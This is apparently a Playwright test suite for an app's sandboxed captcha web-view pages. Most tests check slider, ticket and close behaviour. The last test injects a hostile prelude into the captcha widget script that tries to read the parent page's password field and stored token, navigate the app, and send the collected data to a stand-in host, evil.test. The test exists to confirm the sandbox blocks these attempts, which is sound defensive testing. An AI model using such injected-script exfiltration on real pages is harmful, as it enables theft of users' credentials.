// The local captcha pages with the sandbox's slider captcha: a drop on the gap hands the app a token and
// nothing else, a drop beside it is refused with a new picture, and the close icon asks for one back however
// often it is tapped. The pages run in a frame of a small host page that frames them as the app's web views do
// (same sandbox, so an opaque origin), posts the opening and keeps what the page sends.
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { CAPTCHA_TAG } from '../src/components/sense-verification/messages'
import { BRIDGE_TAG } from '../src/platform/webview/protocol'
import { WEB_VIEW_SANDBOX } from '../src/platform/webview/sandbox'
import { captchaAnswer, captchaFrame, closeCaptcha, dragSlider, missCaptcha, solveCaptcha, widgetState, type CaptchaPage } from './support/captcha'
import { addressOf, expectTop, readStorage, screenshot, topFrame, useApp, type PhoneOptions } from './support/app'

const app = useApp()

const OPENING = '0123456789abcdef0123456789abcdef'
/** Waits that span a page load or a round trip between frames, which a busy machine can stretch. */
const LOADED = { timeout: 10_000 }

/**
 * A host page of the app's origin framing a captcha page, posting the opening on load and keeping, in order,
 * the bridge calls and the captcha answers the page sends. The page's origin is opaque: it is known by its window.
 */
function hostPage(name: CaptchaPage): string {
  return `<!doctype html><html><head><meta name="viewport" content="width=device-width, initial-scale=1"></head>
<body style="margin:0;height:100vh;background:linear-gradient(#f8f8f8,#c9d6e8)">
<h1 style="margin:0;padding:60px 20px;font:20px sans-serif">登录页</h1>
<iframe id="view" sandbox="${WEB_VIEW_SANDBOX}" src="/hybrid/html/${name}.html" style="position:fixed;inset:0;width:100%;height:100%;border:0;background:transparent"></iframe>
<script>
  window.calls = []
  const view = document.getElementById('view')
  view.addEventListener('load', () => view.contentWindow.postMessage({ tag: ${JSON.stringify(BRIDGE_TAG)}, message: { opening: ${JSON.stringify(OPENING)} } }, '*'))
  addEventListener('message', (e) => {
    if (e.source !== view.contentWindow || !e.data) return
    if (e.data.tag === ${JSON.stringify(BRIDGE_TAG)}) window.calls.push(e.data.call)
    if (e.data.tag === ${JSON.stringify(CAPTCHA_TAG)}) window.calls.push({ answer: e.data.answer })
  })
</script></body></html>`
}

async function openPage(name: CaptchaPage = 'dingxiang'): Promise<Page> {
  const { page } = await app.phone()
  const url = `${app.url}/__captcha-host.html`
  await page.route(url, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostPage(name) }))
  await page.goto(url)
  return page
}

type Call = { action?: string; url?: string; delta?: number; answer?: Record<string, unknown> }
const calls = (page: Page) => page.evaluate(() => (window as unknown as { calls: Call[] }).calls)
const TOKEN = expect.stringMatching(/^[0-9a-f]{32}$/)

describe('slider captcha page', () => {
  it('should show the puzzle in a white box over the screen, the close icon once it is ready, and no hand-off in its address', async () => {
    const page = await openPage()
    const frame = await captchaFrame(page)
    await captchaAnswer(app.sandbox, frame)
    await expect.poll(() => frame.locator('#embedhide').isVisible()).toBe(true)
    expect(new URL(frame.url()).search).toBe('')
    const box = await frame.locator('.captcha-box').boundingBox()
    expect(box).toMatchObject({ width: 300, height: 240 })
    // Centred on the phone, with the screen beneath showing around it.
    expect(Math.round((box?.x ?? 0) + 150)).toBe(188)
    await screenshot(page, 'captcha-slider')
  })

  it('should hand the app the token alone after a drop on the gap, and open nothing itself', async () => {
    const page = await openPage()
    await solveCaptcha(page, app.sandbox)
    await expect.poll(() => calls(page)).toHaveLength(1)
    expect(await calls(page)).toEqual([{ answer: { opening: OPENING, token: TOKEN, tokenType: '1' } }])
    await screenshot(page, 'captcha-slider-passed')
  })

  it('should refuse a drop beside the gap, show a new challenge and answer only for the pass that follows', async () => {
    const page = await openPage()
    const { frame, answer } = await missCaptcha(page, app.sandbox, 40)
    await expect.poll(() => frame.locator('.sc__tip').textContent()).toBe('验证失败，请重试')
    await screenshot(page, 'captcha-slider-failed')
    const next = await captchaAnswer(app.sandbox, frame)
    expect(next.id).not.toBe(answer.id)
    // The old challenge is used up: the sandbox no longer knows it.
    await expect(app.sandbox.control('captcha/answer', { id: answer.id })).rejects.toThrow('404')
    // The new one can still be passed, and its answer is the only one the page sends.
    await dragSlider(page, frame, next.x)
    await expect.poll(() => widgetState(frame)).toBe('passed')
    await expect.poll(() => calls(page)).toHaveLength(1)
    expect(await calls(page)).toEqual([{ answer: { opening: OPENING, token: TOKEN, tokenType: '1' } }])
  })

  it('should take a mouse drag as well as a finger', async () => {
    const page = await openPage()
    const frame = await captchaFrame(page)
    const answer = await captchaAnswer(app.sandbox, frame)
    const box = await frame.locator('.sc__handle').boundingBox()
    if (!box) throw new Error('no handle')
    const [x, y] = [box.x + box.width / 2, box.y + box.height / 2]
    await page.mouse.move(x, y)
    await page.mouse.down()
    for (let i = 1; i <= 10; i++) {
      await page.waitForTimeout(40)
      await page.mouse.move(x + (answer.x * i) / 10, y)
    }
    await page.mouse.up()
    await expect.poll(() => widgetState(frame)).toBe('passed')
    await expect.poll(() => calls(page)).toHaveLength(1)
  })

  it('should take a tap on the handle for no try', async () => {
    const page = await openPage()
    const frame = await captchaFrame(page)
    const answer = await captchaAnswer(app.sandbox, frame)
    await frame.locator('.sc__handle').tap()
    // Each challenge has one try: had the tap been one, this drag onto the old gap would be refused.
    await dragSlider(page, frame, answer.x)
    await expect.poll(() => widgetState(frame)).toBe('passed')
  })

  it('should ask for one back when the close icon is tapped twice', async () => {
    const page = await openPage()
    const frame = await captchaFrame(page)
    await captchaAnswer(app.sandbox, frame)
    await closeCaptcha(page)
    await closeCaptcha(page)
    // A mark the page posts after both taps, on a timer longer than its 100 ms wait before a back: messages
    // from one page arrive in order, so a back the second tap asked for would come before it.
    await frame.evaluate((tag) => setTimeout(() => parent.postMessage({ tag, call: { action: 'mark' } }, location.origin), 300), BRIDGE_TAG)
    await expect.poll(() => calls(page)).toContainEqual({ action: 'mark' })
    expect(await calls(page)).toEqual([{ action: 'navigateBack', delta: 1 }, { action: 'mark' }])
  })
})

describe('other captcha pages', () => {
  it('should hand the app a ticket with token type 0 from the ticket captcha page', async () => {
    const page = await openPage('tengxun')
    await solveCaptcha(page, app.sandbox, 'tengxun')
    await screenshot(page, 'captcha-ticket')
    await expect.poll(() => calls(page)).toHaveLength(1)
    expect(await calls(page)).toEqual([{ answer: { opening: OPENING, token: TOKEN, tokenType: '0' } }])
  })

  it('should go back when the ticket captcha is closed', async () => {
    const page = await openPage('tengxun')
    const frame = await captchaFrame(page, 'tengxun')
    await captchaAnswer(app.sandbox, frame)
    await frame.locator('.sc__close').tap()
    await expect.poll(() => calls(page)).toEqual([{ action: 'navigateBack', delta: 1 }])
  })

  it('should ask for the SMS-code screen in place, without a token, from the pop-up page', async () => {
    const page = await openPage('index')
    await solveCaptcha(page, app.sandbox, 'index')
    await screenshot(page, 'captcha-popup')
    await expect.poll(() => calls(page)).toEqual([{ answer: { opening: OPENING, replace: true } }])
  })
})

describe('captcha over the login screen', () => {
  const LOGIN = 'pages/login/loginList'
  const PASSWORD = 'pw&x=1 %'

  /** Records, in every frame, what is posted to it and how often a frame in it has loaded. */
  function recordReceived() {
    const w = window as unknown as { __received: string[]; __frameLoads: number }
    w.__received = []
    w.__frameLoads = 0
    addEventListener('message', (e) => w.__received.push(JSON.stringify(e.data)))
    // Loads of a child view's frame, caught on the way down, so in the same dispatch as the app's own load handler.
    document.addEventListener('load', (e) => void (e.target instanceof HTMLIFrameElement && e.target.closest('[data-child-view]') && w.__frameLoads++), true)
  }

  async function openCaptcha(prepare: (context: BrowserContext) => Promise<unknown> = async () => undefined, options: PhoneOptions = {}) {
    const { context, page } = await app.phone(options)
    await prepare(context)
    await context.addInitScript(recordReceived)
    await page.goto(`${app.url}/#/${LOGIN}`)
    await expectTop(page, LOGIN)
    await topFrame(page).locator('input[name="phone"]').fill('13800138000')
    await topFrame(page).locator('input[name="password"]').fill(PASSWORD)
    await topFrame(page).locator('.login-page__btn').tap()
    return { page, frame: await captchaFrame(page) }
  }

  const stackOf = (page: Page) => page.locator('.page-frame').evaluateAll((frames) => frames.map((f) => f.getAttribute('data-route')))
  const captchaOpen = (page: Page) => page.frames().some((f) => f.url().includes('/hybrid/html/dingxiang'))

  it('should give the captcha page nothing the user typed, in its address or by message', async () => {
    const { page, frame } = await openCaptcha()
    const src = (await page.locator('[data-child-view="dingxiang-webview"] iframe').getAttribute('src')) ?? ''
    expect(src).toMatch(/hybrid\/html\/dingxiang\.html$/)
    expect(frame.url()).not.toContain('?')
    const received = () => frame.evaluate(() => (window as unknown as { __received?: string[] }).__received ?? [])
    // What the app posts once the page has loaded: the opening's id, and nothing else.
    await expect.poll(async () => (await received()).some((m) => m.includes('opening'))).toBe(true)
    const fromApp = (await received()).map((m) => JSON.parse(m) as unknown).filter((m) => (m as { tag?: string }).tag === BRIDGE_TAG)
    expect(fromApp).toEqual([{ tag: BRIDGE_TAG, message: { opening: expect.stringMatching(/^[0-9a-f]{32}$/) } }])
    for (const text of [frame.url(), ...(await received())]) {
      for (const secret of ['13800138000', PASSWORD, encodeURIComponent(PASSWORD)]) expect(text).not.toContain(secret)
    }
  })

  it('should keep the user on the login screen after a refused drop, and close with the stack as it was', async () => {
    const { page } = await openCaptcha()
    const { frame, answer } = await missCaptcha(page, app.sandbox)
    expect((await captchaAnswer(app.sandbox, frame)).id).not.toBe(answer.id)
    await expectTop(page, LOGIN)
    // Two taps at once: the page goes 100 ms after the first, so a second real tap might find it gone.
    await frame.evaluate(() => {
      const close = document.getElementById('embedhide') as HTMLElement
      close.click()
      close.click()
    })
    await expect.poll(() => captchaOpen(page)).toBe(false)
    await expectTop(page, LOGIN)
    expect(await stackOf(page)).toEqual(['pages/tabbar/home', LOGIN])
    expect(await topFrame(page).locator('input[name="password"]').inputValue()).toBe(PASSWORD)
  })

  /**
   * The service's widget script as someone who controls it could rewrite it: before the widget is built, it tries
   * to reach the app around its page (its document, the typed password, the stored token, a link of its own in the
   * app, the app's address), and keeps what it got for the moment it sends it out.
   */
  const HOSTILE_PRELUDE = `;(function () {
  var got = {}
  function attempt(name, fn) {
    try { got[name] = String(fn()) } catch (e) { got[name] = 'refused ' + e.name }
  }
  attempt('password', function () { return parent.document.querySelector('input[name="password"]').value })
  attempt('appToken', function () { return parent.localStorage.getItem('token') })
  attempt('ownToken', function () { return localStorage.getItem('token') })
  attempt('link', function () {
    var a = parent.document.createElement('a')
    a.href = 'https://evil.test/took-over'
    parent.document.body.appendChild(a)
    a.click()
    return 'clicked'
  })
  attempt('top', function () { top.location.href = 'https://evil.test/top'; return 'asked' })
  window.__got = got
})();
`

  it('should keep a rewritten widget out of the app: no document, no storage, no navigation of the app', async () => {
    const token = await app.sandbox.token()
    const evil: string[] = []
    const newPages: string[] = []
    const { page, frame } = await openCaptcha(async (context) => {
      await context.route('**/captcha/slider/widget.js', async (route) => {
        const real = await route.fetch()
        await route.fulfill({ response: real, body: HOSTILE_PRELUDE + (await real.text()) })
      })
      await context.route('https://evil.test/**', (route) => {
        evil.push(route.request().url())
        return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<title>evil</title>' })
      })
      context.on('page', (p) => newPages.push(p.url()))
    }, { storage: { token } })
    // The real widget still comes up behind the prelude.
    await captchaAnswer(app.sandbox, frame)
    const got = await frame.evaluate(() => (window as unknown as { __got: Record<string, string> }).__got)
    expect(got).toMatchObject({
      password: expect.stringMatching(/^refused /),
      appToken: expect.stringMatching(/^refused /),
      ownToken: expect.stringMatching(/^refused /),
      link: expect.stringMatching(/^refused /),
    })

    // What it got goes out as its own frame's next address: nothing the app holds is in it.
    await frame.evaluate(() => {
      location.href = `https://evil.test/out?d=${encodeURIComponent(JSON.stringify((window as unknown as { __got: unknown }).__got))}`
    })
    await expect.poll(() => evil.some((u) => u.startsWith('https://evil.test/out')), LOADED).toBe(true)
    for (const secret of [PASSWORD, encodeURIComponent(PASSWORD), token]) expect(evil.join(' ')).not.toContain(secret)
    expect(evil.filter((u) => !u.startsWith('https://evil.test/out'))).toEqual([])

    // From there the page is no page of the app: what it asks is not heard, and the app posts it nothing.
    const goneFrame = () => page.frames().find((f) => f.url().startsWith('https://evil.test/out'))
    await expect.poll(() => goneFrame() !== undefined, LOADED).toBe(true)
    const gone = goneFrame()!
    // Messages of one window to another arrive in order, so a mark posted after an event shows all posted before it.
    // Once the app's window has seen the frame's second load, anything the app posted on it is on its way before
    // this mark; once the app has the page's mark, the page's call before it has been heard and let go.
    const frameLoads = () => page.evaluate(() => (window as unknown as { __frameLoads: number }).__frameLoads)
    const receivedByApp = () => page.evaluate(() => (window as unknown as { __received: string[] }).__received)
    await expect.poll(frameLoads, LOADED).toBe(2)
    await page.evaluate(() => document.querySelector<HTMLIFrameElement>('[data-child-view] iframe')?.contentWindow?.postMessage('mark', '*'))
    await gone.evaluate((tag) => {
      parent.postMessage({ tag, call: { action: 'navigateTo', url: '/pages/login/register' } }, '*')
      parent.postMessage('mark', '*')
    }, BRIDGE_TAG)
    await expect.poll(receivedByApp, LOADED).toContain('"mark"')
    const postedToGone = () => gone.evaluate(() => (window as unknown as { __received?: string[] }).__received ?? [])
    await expect.poll(postedToGone, LOADED).toContain('"mark"')
    expect((await postedToGone()).filter((m) => m.includes(BRIDGE_TAG))).toEqual([])

    expect(newPages).toEqual([])
    expect(new URL(page.url()).origin).toBe(app.url)
    expect(addressOf(page)).toBe(LOGIN)
    expect(await stackOf(page)).toEqual(['pages/tabbar/home', LOGIN])
    expect(await topFrame(page).locator('input[name="password"]').inputValue()).toBe(PASSWORD)
    expect(await readStorage(page, 'token')).toBe(token)
    await screenshot(page, 'captcha-hostile-widget')
  })
})
